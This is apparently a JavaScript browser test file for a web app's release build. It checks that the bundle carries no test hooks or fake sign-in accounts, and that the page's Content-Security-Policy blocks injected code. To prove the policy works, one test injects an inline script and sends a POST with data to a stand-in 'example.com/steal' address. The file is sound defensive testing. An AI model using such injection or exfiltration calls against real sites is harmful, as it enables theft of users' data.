// What a release build leaves out and what its page allows: no test hooks and no sign-in doubles in its bundle, and a
// Content-Security-Policy that the app's own journeys never break.
import { after, before, test } from 'node:test';
import assert from 'node:assert/strict';
import { existsSync, readFileSync, readdirSync } from 'node:fs';
import path from 'node:path';
import { ensureBuilt, releaseDistDir } from '../../scripts/buildApp.js';
import { manifestFileOf } from '../../config/build/buildManifest.js';
import { launchBrowser, openApp, screenshot } from './browser.js';

/** @type {import('playwright-core').Browser} */
let browser;

before(async () => {
  browser = await launchBrowser();
});

after(async () => {
  await browser?.close();
});

// Names only the hooks and the doubles carry: the window globals the tests drive and the doubles' made-up account.
const TEST_MACHINERY = [
  ['the browser-test hooks', '__e2e'],
  ['the frame test hooks', '__appFrameTest'],
  ['the Google sign-in double', 'sandbox-google-user'],
  ['the Facebook sign-in double', 'sandbox-facebook-token'],
  ['the sign-in doubles', 'gale.google@example.com'],
];

test('a release build carries no test hooks, no sign-in doubles and no build manifest, even with its API on its own origin', async () => {
  // The committed API address is the same-origin "/api" that once switched the hooks on at run time.
  await ensureBuilt({}, { outDir: releaseDistDir });
  const assets = path.join(releaseDistDir, 'assets');
  const scripts = readdirSync(assets).filter((name) => name.endsWith('.js'));
  assert.ok(scripts.length > 0);
  const bundle = scripts.map((name) => readFileSync(path.join(assets, name), 'utf8')).join('\n');
  for (const [what, marker] of TEST_MACHINERY) {
    assert.ok(!bundle.includes(marker), `the release bundle holds ${what} ("${marker}")`);
  }
  assert.match(readFileSync(path.join(releaseDistDir, 'index.html'), 'utf8'), /http-equiv="Content-Security-Policy"/);
  // The bench reads the manifest beside the folder; inside it, it would ship with the app.
  assert.ok(!existsSync(path.join(releaseDistDir, '.vite')), 'the build folder holds the build manifest');
  assert.ok(existsSync(manifestFileOf(releaseDistDir)));
});

test('the page refuses an inline script and a foreign connection, while a journey through the app passes', async () => {
  const { page, problems, context } = await openApp(browser);
  try {
    const launch = page.locator('[data-page="launch"]');
    await launch.waitFor({ state: 'visible' });
    await launch.getByRole('button', { name: 'Log in' }).click();
    const login = page.locator('[data-page="login"]');
    await login.getByRole('textbox', { name: 'E-mail address' }).fill('ada@example.com');
    await login.getByLabel('Password').fill('sandbox-ada');
    await login.getByLabel('Password').press('Enter');
    await page.locator('[data-frame-id="nestedFrame"] [data-page="home"]').waitFor({ state: 'visible' });
    await page.locator('[data-testid="order-card"], .noOrders').first().waitFor({ state: 'visible' });
    assert.deepEqual(problems.consoleErrors, [], 'the journey loads nothing the policy refuses');

    const refused = await page.evaluate(async () => {
      const seen = /** @type {string[]} */ ([]);
      document.addEventListener('securitypolicyviolation', (event) => seen.push(event.violatedDirective));
      const script = document.createElement('script');
      script.textContent = 'window.__inlineRan = true';
      document.head.append(script);
      await fetch('https://example.com/steal', { method: 'POST', body: 'x' }).catch(() => undefined);
      await new Promise((resolve) => setTimeout(resolve, 100));
      return { seen, inlineRan: /** @type {any} */ (window).__inlineRan === true };
    });
    assert.equal(refused.inlineRan, false);
    assert.deepEqual(refused.seen.sort(), ['connect-src', 'script-src-elem']);
  } catch (error) {
    await screenshot(page, 'release-csp-failure');
    throw error;
  } finally {
    await context.close();
  }
});
